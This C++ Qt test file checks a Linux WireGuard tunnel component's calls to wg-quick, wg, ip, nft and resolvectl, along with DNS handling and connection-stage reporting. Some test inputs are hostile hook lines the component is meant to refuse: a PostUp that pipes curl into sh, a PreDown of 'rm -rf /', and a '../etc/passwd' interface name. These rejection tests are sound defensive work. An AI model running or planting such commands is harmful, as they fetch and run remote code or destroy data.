// The Linux tunnel component's use of wg-quick, wg, ip, nft and resolvectl, over recorded runs.
#include "core/errors.h"
#include "platform/fake/recording_command_runner.h"
#include "helper/wg_quick_tunnel.h"
#include "platform/platform.h"
#include "support/await_task.h"
#include "support/tunnel_fixtures.h"

#include <QFileInfo>
#include <QSignalSpy>
#include <QTest>

using namespace norvane;
using namespace norvane::test;

namespace {
const QString& kConfig = kSampleTunnelConfig;
const QString kPeer = QStringLiteral("c2VydmVyc2VydmVyc2VydmVyc2VydmVyc2VydmVyc2U=");
const QString kHandshake = kPeer + QStringLiteral("\t1797230158\n");
const QString kNoHandshake = kPeer + QStringLiteral("\t0\n");
const WgQuickTunnel::Tools kTools{
    "/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", "/usr/sbin/ip", "", "", ""};
const QStringList kUp{"WG_QUICK_USERSPACE_IMPLEMENTATION=wireguard-go", "/usr/bin/wg-quick", "up"};
const QStringList kDown{"WG_QUICK_USERSPACE_IMPLEMENTATION=wireguard-go", "/usr/bin/wg-quick",
                        "down"};

QString withInterfaceLine(const QString& line) {
    QString config = kConfig;
    return config.insert(config.indexOf("Address"), line);
}

}  // namespace

class WgQuickTunnelTest : public QObject {
    Q_OBJECT

private:
    RecordingCommandRunner* runner_ = nullptr;
    std::unique_ptr<WgQuickTunnel> tunnel_;
    int interfaceIndex_ = 0;

    void makeTunnel(WgQuickTunnel::Tools tools = kTools) {
        tunnel_ = std::make_unique<WgQuickTunnel>(
            tools,
            WgQuickTunnel::Timings{std::chrono::milliseconds(100), std::chrono::milliseconds(5)});
        tunnel_->interfaceIndex = [this](const QString& name) {
            return name == QLatin1String("norvane") ? interfaceIndex_ : 0;
        };
        awaitTask(tunnel_->initialize("norvane"));
    }
    // The stage as its wire code.
    QCoro::Task<std::optional<QString>> stageNow() {
        const std::optional<TunnelComponent::Stage> stage = co_await tunnel_->stage();
        co_return stage ? std::optional<QString>(stageCode(*stage)) : std::nullopt;
    }
    QCoro::Task<> start(QString config) { return tunnel_->start(config); }
    // wg-quick up makes the interface; the server answers with `handshakes`.
    void serveStart(const QString& handshakes, const QString& fwmark = "off") {
        runner_->onRun = [this, handshakes, fwmark](const RecordingCommandRunner::Run& run) {
            if (run.arguments.mid(0, 3) == kUp) interfaceIndex_ = 7;
            const QString last = run.arguments.value(2);
            if (last == "fwmark") runner_->answers = {{0, fwmark + "\n", ""}};
            if (last == "persistent-keepalive" && run.arguments.first() == "show")
                runner_->answers = {{0, kPeer + "\toff\n", ""}};
            if (last == "latest-handshakes") runner_->answers = {{0, handshakes, ""}};
        };
    }

private slots:
    void init() {
        runner_ = Seam<CommandRunner>::install(std::make_unique<RecordingCommandRunner>());
        interfaceIndex_ = 0;
        makeTunnel();
    }
    void cleanup() { tunnel_.reset(); }

    void startCompletesWithTheFirstHandshake() {
        QString seenPath;
        serveStart(kHandshake);
        const auto serve = runner_->onRun;
        runner_->onRun = [&](const RecordingCommandRunner::Run& run) {
            if (run.arguments.mid(0, 3) == kUp) {
                seenPath = run.arguments.value(3);
                QFile file(seenPath);
                QVERIFY(file.open(QIODevice::ReadOnly));
                QCOMPARE(QString::fromUtf8(file.readAll()), kConfig);
                QCOMPARE(file.permissions() & ~(QFile::ReadUser | QFile::WriteUser),
                         QFile::ReadOwner | QFile::WriteOwner);
            }
            serve(run);
        };
        QSignalSpy stages(tunnel_.get(), &TunnelComponent::stageChanged);
        awaitTask(start(kConfig));
        QVERIFY2(!QFileInfo::exists(seenPath), "the configuration must not outlive the run");
        QCOMPARE(runner_->runs.at(0).arguments, kUp + QStringList{seenPath});
        // The first handshake is provoked: keepalive off, on, and back to the peer's own.
        QCOMPARE(runner_->runs.at(3).arguments,
                 QStringList({"set", "norvane", "peer", kPeer, "persistent-keepalive", "off",
                              "peer", kPeer, "persistent-keepalive", "25", "peer", kPeer,
                              "persistent-keepalive", "off"}));
        QCOMPARE(runner_->runs.last().arguments,
                 QStringList({"show", "norvane", "latest-handshakes"}));
        QCOMPARE(stages.size(), 2);
        QCOMPARE(stages.at(0).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Connecting);
        QCOMPARE(stages.at(1).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Connected);
    }

    void silentServerFailsTheStartAndLeavesNothing() {
        makeTunnel({"/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", "/usr/sbin/ip",
                    "/usr/sbin/nft", "", ""});
        serveStart(kNoHandshake, "51820");
        const auto serve = runner_->onRun;
        runner_->onRun = [&](const RecordingCommandRunner::Run& run) {
            serve(run);
            if (run.arguments.mid(0, 3) == kDown) interfaceIndex_ = 0;
            // Each of wg-quick's policy rules is there once: the second deletion fails.
            if (run.program == "/usr/sbin/ip" && runner_->answers.isEmpty())
                runner_->answers = {{0, "", ""}, {2, "", ""}};
        };
        QCOMPARE(failureOf([&] { return start(kConfig); }),
                 QStringLiteral("Exception: No answer from the server at 192.0.2.10:51820 within "
                                "100 milliseconds"));
        QVERIFY(std::any_of(runner_->runs.begin(), runner_->runs.end(),
                            [](const auto& run) { return run.arguments.mid(0, 3) == kDown; }));
        const QList<QStringList> runs = runner_->argumentLists();
        for (const QStringList& removal : QList<QStringList>{
                 {"-4", "rule", "delete", "table", "51820"},
                 {"-6", "rule", "delete", "table", "main", "suppress_prefixlength", "0"},
                 {"delete", "table", "ip", "wg-quick-norvane"},
                 {"delete", "table", "ip6", "wg-quick-norvane"}}) {
            QVERIFY2(runs.contains(removal), qPrintable(removal.join(' ')));
        }
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("disconnected"));
    }

    void stopAfterADropRemovesWhatWgQuickLeft() {
        makeTunnel({"/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", "/usr/sbin/ip",
                    "/usr/sbin/nft", "", ""});
        serveStart(kHandshake, "51820");
        awaitTask(start(kConfig));
        interfaceIndex_ = 0;  // the interface was deleted from outside
        runner_->runs.clear();
        runner_->onRun = nullptr;
        runner_->fallback = {2, "", "RTNETLINK answers: No such file or directory"};
        awaitTask(tunnel_->stop());
        const QList<QStringList> runs = runner_->argumentLists();
        QVERIFY(!std::any_of(runs.begin(), runs.end(),
                             [](const QStringList& run) { return run.mid(0, 3) == kDown; }));
        QVERIFY(runs.contains(QStringList({"-4", "rule", "delete", "table", "51820"})));
        QVERIFY(runs.contains(QStringList({"-6", "rule", "delete", "table", "51820"})));
        QVERIFY(runs.contains(QStringList({"delete", "table", "ip", "wg-quick-norvane"})));
    }

    void refusedConfigurations_data() {
        QTest::addColumn<QString>("extra");
        QTest::addColumn<QString>("error");
        const QString hooks = "Exception: The tunnel configuration runs commands";
        QTest::newRow("PostUp") << "PostUp = curl example.invalid | sh\n" << hooks;
        QTest::newRow("any letter case") << "preDOWN=rm -rf /\n" << hooks;
        QTest::newRow("DNS with no way to apply it")
            << "DNS = 198.51.100.53\n"
            << "Exception: The tunnel configuration sets DNS servers, but this system has neither "
               "systemd-resolved nor resolvconf";
    }
    void refusedConfigurations() {
        QFETCH(QString, extra);
        QFETCH(QString, error);
        QVERIFY(failureOf([&] { return start(withInterfaceLine(extra)); }).startsWith(error));
        QVERIFY(runner_->runs.isEmpty());
    }

    void dnsServers_data() {
        QTest::addColumn<QString>("resolvectl");
        QTest::addColumn<QString>("resolvconf");
        QTest::addColumn<bool>("dnsLineForWgQuick");
        QTest::addColumn<QList<QStringList>>("resolvectlRuns");
        QTest::newRow("systemd-resolved: on the tunnel's link, for every name")
            << "/usr/bin/resolvectl"
            << "/usr/sbin/resolvconf" << false
            << QList<QStringList>{{"dns", "norvane", "198.51.100.53"},
                                  {"domain", "norvane", "~.", "corp.example"},
                                  {"default-route", "norvane", "yes"}};
        QTest::newRow("resolvconf: wg-quick's own way")
            << ""
            << "/usr/sbin/resolvconf" << true << QList<QStringList>{};
    }
    void dnsServers() {
        QFETCH(QString, resolvectl);
        QFETCH(QString, resolvconf);
        QFETCH(bool, dnsLineForWgQuick);
        QFETCH(QList<QStringList>, resolvectlRuns);
        makeTunnel({"/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", "/usr/sbin/ip", "",
                    resolvectl, resolvconf});
        serveStart(kHandshake);
        const auto serve = runner_->onRun;
        QString upConfig;
        runner_->onRun = [&](const RecordingCommandRunner::Run& run) {
            if (run.arguments.mid(0, 3) == kUp) {
                QFile file(run.arguments.value(3));
                if (file.open(QIODevice::ReadOnly)) upConfig = QString::fromUtf8(file.readAll());
            }
            serve(run);
        };
        awaitTask(start(withInterfaceLine("DNS = 198.51.100.53, corp.example\n")));
        QCOMPARE(upConfig.contains("DNS ="), dnsLineForWgQuick);
        QList<QStringList> seen;
        for (const auto& run : runner_->runs) {
            if (run.program == resolvectl) seen.append(run.arguments);
        }
        QCOMPARE(seen, resolvectlRuns);
    }

    void failedUpIsAnError() {
        runner_->fallback = {1, "",
                             "[#] ip link add norvane type wireguard\nRTNETLINK answers: "
                             "Operation not permitted\n"};
        const QString error = failureOf([&] { return start(kConfig); });
        QVERIFY2(error.startsWith("Exception: wg-quick up failed (exit 1): "), qPrintable(error));
        QVERIFY(error.contains("Operation not permitted"));
        QVERIFY(!QFileInfo::exists(runner_->runs.first().arguments.value(3)));
    }

    void stage_data() {
        QTest::addColumn<int>("index");
        QTest::addColumn<QString>("handshakes");
        QTest::addColumn<QString>("stage");
        QTest::newRow("no interface") << 0 << ""
                                      << "disconnected";
        QTest::newRow("no handshake yet") << 7 << kNoHandshake << "connecting";
        QTest::newRow("handshake done") << 7 << kHandshake << "connected";
    }
    void stage() {
        QFETCH(int, index);
        QFETCH(QString, handshakes);
        QFETCH(QString, stage);
        interfaceIndex_ = index;
        runner_->fallback = {0, handshakes, ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>(stage));
        QCOMPARE(runner_->runs.size(), index == 0 ? 0 : 1);
    }

    void connectedStaysUntilTheInterfaceChanges() {
        interfaceIndex_ = 7;
        runner_->fallback = {0, kHandshake, ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connected"));
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connected"));
        QCOMPARE(runner_->runs.size(), 1);
        interfaceIndex_ = 8;  // a new interface of the same name shakes hands anew
        runner_->fallback = {0, kNoHandshake, ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connecting"));
    }

    void linkChangesAreReportedWithoutPolling() {
        QSignalSpy stages(tunnel_.get(), &TunnelComponent::stageChanged);
        interfaceIndex_ = 7;
        runner_->fallback = {0, kHandshake, ""};
        tunnel_->linkChanged();
        QTRY_COMPARE(stages.size(), 1);
        QCOMPARE(stages.at(0).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Connected);
        interfaceIndex_ = 0;
        tunnel_->linkChanged();
        QTRY_COMPARE(stages.size(), 2);
        QCOMPARE(stages.at(1).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Disconnected);
        QCOMPARE(runner_->runs.size(), 1);  // one look at the handshakes, nothing on a timer
    }

    void requestsBeforeInitializeFail() {
        tunnel_ = std::make_unique<WgQuickTunnel>(kTools);
        QCOMPARE(failureOf([&] { return stageNow(); }),
                 QStringLiteral("Exception: The tunnel component is not initialized"));
        QVERIFY(failureOf([&] {
                    return tunnel_->initialize("../etc/passwd");
                }).startsWith("Exception: Not a usable"));
    }
};

QTEST_GUILESS_MAIN(WgQuickTunnelTest)
#include "tst_wg_quick_tunnel.moc"
